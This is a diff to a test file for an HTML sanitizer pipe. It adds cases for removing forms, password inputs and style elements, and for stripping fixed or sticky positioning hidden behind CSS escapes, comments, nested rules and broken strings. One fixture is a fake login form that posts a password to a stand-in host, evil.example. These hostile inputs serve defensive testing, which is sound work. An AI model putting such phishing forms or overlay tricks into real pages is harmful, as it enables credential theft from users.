@@ -30,6 +30,16 @@ describe('SafeHtmlPipe', () => {
     ['a frame by its srcdoc', '<iframe srcdoc="<script>window.__ran = 1</script>"></iframe>', 'iframe'],
     ['an embedded object', '<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
     ['an svg handler', '<svg><image href="a.png" onload="window.__ran = 1"></image></svg>', '[onload]'],
+    [
+      'a form with a password field',
+      '<form action="https://evil.example/collect" method="post"><input type="password" name="pw">' +
+        '<button type="submit">登录</button></form>',
+      'form, input, button',
+    ],
+    ['a lone password field', '<p>密码<input type="password"></p>', 'input'],
+    ['a text area and a choice', '<textarea>x</textarea><select><option>a</option></select>', 'textarea, select'],
+    ['a style element', '<style>ion-header { display: none }</style><p>正文</p>', 'style'],
+    ['a style element in svg', '<svg><style>ion-header { display: none }</style></svg>', 'style'],
   ])('removes %s', (_what, html, selector) => {
     const body = render(html);
     expect(body.querySelector(selector)).toBeNull();
@@ -48,6 +58,57 @@ describe('SafeHtmlPipe', () => {
     expect(body.querySelector('img')?.getAttribute('style')).toBe('width: 100%');
     expect(body.querySelector('a')?.getAttribute('href')).toBe('https://example.org/more');
     expect(body.querySelector('a')?.getAttribute('target')).toBe('_blank');
+  });
+
+  it('keeps the words of a removed form', () => {
+    const body = render('<form><p>请重新登录</p><input name="pw"><button>登录</button></form>');
+    expect(body.querySelector('p')?.textContent).toBe('请重新登录');
+  });
+
+  it('prefixes ids, so that none takes up one of the app (its launch screen has #splash)', () => {
+    expect(render('<div id="splash">x</div>').querySelector('div')?.id).toBe('user-content-splash');
+  });
+
+  // The style attribute as the server sends it, and as the view gets it (null: no style attribute).
+  it.each([
+    ['position: fixed; top: 0; width: 100%', 'top: 0; width: 100%'],
+    ['POSITION : Fixed !IMPORTANT; color: red', 'color: red'],
+    ['color: red;position:sticky;top:0', 'color: red;top:0'],
+    ['position: -webkit-sticky', null],
+    ['posit\\69on: fix\\65 d; width: 50%', 'width: 50%'],
+    ['\\70 osition: fixed; height: 10px', 'height: 10px'],
+    ['position/**/: /**/fixed /**/ ! /**/ important', null],
+    ['--where: fixed; position: var(--where); color: blue', '--where: fixed; color: blue'],
+    ['position: inherit', null],
+    // What a browser reads as the end of a declaration is the end here too.
+    ['background: url(data:image/png;base64,AAAA); position: fixed', 'background: url(data:image/png;base64,AAAA)'],
+    ['font-family: "a;b"; position: fixed', 'font-family: "a;b"'],
+    ['color: red /* ; */; position: fixed', 'color: red /* ; */'],
+    ['font-family: "x\\"; position: fixed"', 'font-family: "x\\"; position: fixed"'],
+    ['color: red\\; position: fixed', 'color: red\\; position: fixed'],
+    // A string broken by a line end, or a bad url, ends where a browser ends it: what follows counts.
+    ['content: "x\n; position: fixed', null],
+    ['background: url(a"b); position: fixed', null],
+    ["color: red; background: u\\72l(a'b); position: fixed", 'color: red'],
+    // A browser may read a block as a nested rule and the rest after it as a new declaration.
+    ['color: red; x {} position: fixed', 'color: red'],
+    ['color: red {} position: fixed; width: 1px', 'width: 1px'],
+    ['color: red; @media all { div { position: fixed } }', 'color: red'],
+    ['width: 2px; position: fixed; /* unclosed', 'width: 2px'],
+  ])('cleans the inline style %j to %j', (style, expected) => {
+    const body = render(`<div style='${style.replace(/'/g, '&#39;')}'>x</div>`);
+    expect(body.querySelector('div')?.getAttribute('style')).toBe(expected);
+  });
+
+  it.each([
+    'position: relative; top: 2px; z-index: 2',
+    'position: absolute !important; left: 0',
+    'position: static',
+    'text-align: center; color: red',
+    'width: 100%; height: 3em; background-color: #fc0; font-size: 14px',
+    'border: 1px solid rgb(0, 0, 0); margin: 0 auto;',
+  ])('keeps the inline style %j as it is', (style) => {
+    expect(render(`<div style="${style}">x</div>`).querySelector('div')?.getAttribute('style')).toBe(style);
   });
 
   it('keeps videos with their sources and inline playing', () => {
